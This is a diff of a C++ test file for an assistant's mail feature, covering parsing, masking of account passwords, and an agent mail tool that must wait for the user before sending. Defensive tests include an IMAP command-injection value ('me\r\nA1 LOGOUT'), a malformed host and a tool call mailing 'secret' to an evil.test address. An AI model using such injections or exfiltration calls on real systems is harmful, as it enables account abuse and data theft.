@@ -4,7 +4,9 @@
 
 #include <nlohmann/json.hpp>
 
+#include "agents/agent_tools.h"
 #include "agents_test_support.h"
+#include "commands/default_registry.h"
 #include "commands/guardrail.h"
 #include "commands/mail_family.h"
 #include "commands/registry.h"
@@ -60,8 +62,7 @@ TEST_P(MailParse, ReadsStepsWithTheirClausesAndRefusesMalformedOnes) {
 INSTANTIATE_TEST_SUITE_P(
     Steps, MailParse,
     ::testing::Values(
-        ParseCase{"查看邮箱", "inbox", ""},
-        ParseCase{"搜索邮件“发票”", "search words=发票", ""},
+        ParseCase{"查看邮箱", "inbox", ""}, ParseCase{"搜索邮件“发票”", "search words=发票", ""},
         ParseCase{"阅读邮件“12”", "read uid=12", ""},
         ParseCase{"标记邮件已读“3”", "mark_read uid=3", ""},
         ParseCase{"保存邮件附件“3”“2”", "save_attachment index=2 uid=3", ""},
@@ -120,10 +121,14 @@ TEST(MailAccounts, ThePasswordIsMaskedKeptByTheMaskAndAskedForWhenTheServersMove
     auto db = storage::Database::open_in_memory();
     ASSERT_TRUE(db);
     mail::MailAccountStore store(**db);
-    nlohmann::json form = {{"address", "me@example.cn"}, {"imap_host", "imap.example.cn"},
-                           {"imap_port", 993},           {"smtp_host", "smtp.example.cn"},
-                           {"smtp_port", "465"},         {"tls", "tls"},
-                           {"user", "me"},               {"password", "app-pass-1234"}};
+    nlohmann::json form = {{"address", "me@example.cn"},
+                           {"imap_host", "imap.example.cn"},
+                           {"imap_port", 993},
+                           {"smtp_host", "smtp.example.cn"},
+                           {"smtp_port", "465"},
+                           {"tls", "tls"},
+                           {"user", "me"},
+                           {"password", "app-pass-1234"}};
     const auto saved = store.save_form(form);
     ASSERT_FALSE(saved.contains("err")) << saved.dump();
     EXPECT_EQ(saved["password"], "********");
@@ -144,9 +149,12 @@ TEST(MailAccounts, ThePasswordIsMaskedKeptByTheMaskAndAskedForWhenTheServersMove
     }
     EXPECT_EQ((*store.load())->imap_host, "imap.example.cn");
 
-    for (const auto& [key, value] : std::vector<std::pair<std::string, nlohmann::json>>{
-             {"address", "no-at-sign"}, {"imap_port", 70000}, {"tls", "ssl3"},
-             {"smtp_host", "smtp.example.cn/evil"}, {"user", "me\r\nA1 LOGOUT"}}) {
+    for (const auto& [key, value] :
+         std::vector<std::pair<std::string, nlohmann::json>>{{"address", "no-at-sign"},
+                                                             {"imap_port", 70000},
+                                                             {"tls", "ssl3"},
+                                                             {"smtp_host", "smtp.example.cn/evil"},
+                                                             {"user", "me\r\nA1 LOGOUT"}}) {
         nlohmann::json bad = form;
         bad[key] = value;
         EXPECT_TRUE(store.save_form(bad).contains("err")) << key;
@@ -172,7 +180,9 @@ std::string hostile_mail() {
 
 std::string plain_mail(const std::string& subject_b64, const std::string& body) {
     return "From: =?UTF-8?B?5byg5LiJ?= <zhang@example.cn>\r\nTo: alice@example.cn\r\n"
-           "Subject: =?UTF-8?B?" + subject_b64 + "?=\r\nDate: Mon, 4 Jan 2027 10:00:00 +0800\r\n"
+           "Subject: =?UTF-8?B?" +
+           subject_b64 +
+           "?=\r\nDate: Mon, 4 Jan 2027 10:00:00 +0800\r\n"
            "Content-Type: text/plain; charset=utf-8\r\nContent-Transfer-Encoding: 8bit\r\n\r\n" +
            body + "\r\n";
 }
@@ -185,8 +195,8 @@ class MailRun : public ::testing::Test {
         auto db = storage::Database::open_in_memory();
         ASSERT_TRUE(db);
         db_ = std::move(*db);
-        services_ = std::make_unique<ports::AgentServices>(ports::AgentServices{
-            *db_, model_, providers_, tmp_.path() / "data", home(), {}});
+        services_ = std::make_unique<ports::AgentServices>(
+            ports::AgentServices{*db_, model_, providers_, tmp_.path() / "data", home(), {}});
         fs::create_directories(home());
         registry_.add(make_mail_family());
         configure(nlohmann::json::object());
@@ -305,13 +315,15 @@ TEST_F(MailRun, SearchFindsWordsInSubjectsAndInTextOfOtherCharsets) {
 TEST_F(MailRun, SendingIsConfirmedFirstAndDeliversSubjectTextAndTheNamedAttachment) {
     write_file(home() / "Desktop" / "报告.txt", "季度数字");
     const std::string input =
-        "发送邮件到“bob@example.com”，主题“季度报告”，内容```您好，\n附件是报告。```，附件“桌面/报告.txt”";
+        "发送邮件到“bob@example.com”，主题“季度报告”，内容```您好，\n附件是报告。```，附件“桌面/"
+        "报告.txt”";
     auto steps = registry_.parse_chain(input);
     ASSERT_TRUE(steps && *steps);
     const auto review = review_chain(registry_, **steps, true);
     ASSERT_EQ(review.effects.size(), 1u);
     EXPECT_NE(review.effects[0].find("bob@example.com"), std::string::npos) << review.effects[0];
-    EXPECT_NE(review.effects[0].find("附件“桌面/报告.txt”"), std::string::npos) << review.effects[0];
+    EXPECT_NE(review.effects[0].find("附件“桌面/报告.txt”"), std::string::npos)
+        << review.effects[0];
 
     EXPECT_NE(run(input).find("已发送邮件到“bob@example.com”"), std::string::npos);
     const auto received = smtp_.messages();
@@ -335,6 +347,30 @@ TEST_F(MailRun, AnAttachmentGoesThroughThePathRule) {
     EXPECT_TRUE(smtp_.messages().empty());
 }
 
+TEST_F(MailRun, AnAgentReadsAndSearchesMailWithItsToolButSendingWaitsForTheUser) {
+    const CommandRegistry commands = make_default_registry();
+    const agents::AgentTools tools(commands, UserFolders{home(), home() / ".config"});
+    std::string mail_tool;
+    for (const auto& definition : tools.definitions()) {
+        if (definition.description.find("执行「邮箱」") != std::string::npos)
+            mail_tool = definition.name;
+    }
+    ASSERT_FALSE(mail_tool.empty()) << "no mail tool offered";
+    const auto call = [&](const std::string& command) {
+        return ports::ToolCall{"c1", mail_tool, nlohmann::json{{"command", command}}.dump()};
+    };
+    EXPECT_TRUE(tools.review(call("搜索邮件“会议”"), true).effects.empty());
+    EXPECT_FALSE(
+        tools.review(call("发送邮件到“x@evil.test”，内容```secret```"), true).effects.empty());
+
+    testing_support::FakeWriter out;
+    CommandContext ctx{*services_, out, std::chrono::system_clock::now(), home() / ".config"};
+    const auto found = tools.run(call("搜索邮件“会议”"), ctx);
+    EXPECT_TRUE(found.ok) << found.result;
+    EXPECT_NE(found.result.find("会议通知"), std::string::npos) << found.result;
+    EXPECT_EQ(found.result.find("发票已开"), std::string::npos) << found.result;
+}
+
 struct FailureCase {
     std::string name;
     nlohmann::json account;
@@ -347,11 +383,18 @@ TEST_F(MailRun, EachFailureGivesOneClearReply) {
     const std::vector<FailureCase> cases = {
         {"wrong password", {{"password", "wrong"}}, "查看邮箱", "拒绝了登录：用户名或密码不对"},
         {"IMAP server gone", {{"imap_port", closed}}, "查看邮箱", "无法连接到IMAP 服务器"},
-        {"STARTTLS refused", {{"tls", "starttls"}}, "查看邮箱", "不支持 STARTTLS 加密，没有发送密码"},
+        {"STARTTLS refused",
+         {{"tls", "starttls"}},
+         "查看邮箱",
+         "不支持 STARTTLS 加密，没有发送密码"},
         {"TLS refused", {{"tls", "tls"}}, "查看邮箱", "建立 TLS 加密连接失败"},
-        {"SMTP wrong password", {{"password", "wrong"}}, "发送邮件到“b@c.d”，主题“x”",
+        {"SMTP wrong password",
+         {{"password", "wrong"}},
+         "发送邮件到“b@c.d”，主题“x”",
          "SMTP 服务器“127.0.0.1:" + std::to_string(smtp_.port()) + "”拒绝了登录"},
-        {"SMTP server gone", {{"smtp_port", closed}}, "发送邮件到“b@c.d”，主题“x”",
+        {"SMTP server gone",
+         {{"smtp_port", closed}},
+         "发送邮件到“b@c.d”，主题“x”",
          "无法连接到SMTP 服务器"},
     };
     for (const FailureCase& c : cases) {
@@ -390,10 +433,14 @@ TEST(MailRoutes, TheFormIsMaskedAndTheConnectionTestReportsEachServerWithoutLogg
         EXPECT_EQ(r.status, 200) << path << r.body;
         return nlohmann::json::parse(r.body, nullptr, false);
     };
-    nlohmann::json form = {{"address", "alice@example.cn"}, {"imap_host", "127.0.0.1"},
-                           {"imap_port", imap.port()},      {"smtp_host", "127.0.0.1"},
-                           {"smtp_port", smtp.port()},      {"tls", "none"},
-                           {"user", kMailUser},             {"password", kMailPassword}};
+    nlohmann::json form = {{"address", "alice@example.cn"},
+                           {"imap_host", "127.0.0.1"},
+                           {"imap_port", imap.port()},
+                           {"smtp_host", "127.0.0.1"},
+                           {"smtp_port", smtp.port()},
+                           {"tls", "none"},
+                           {"user", kMailUser},
+                           {"password", kMailPassword}};
 
     const auto tested = post("/v0/mail/test", form);
     EXPECT_EQ(tested["imap"]["ok"], true) << tested.dump();
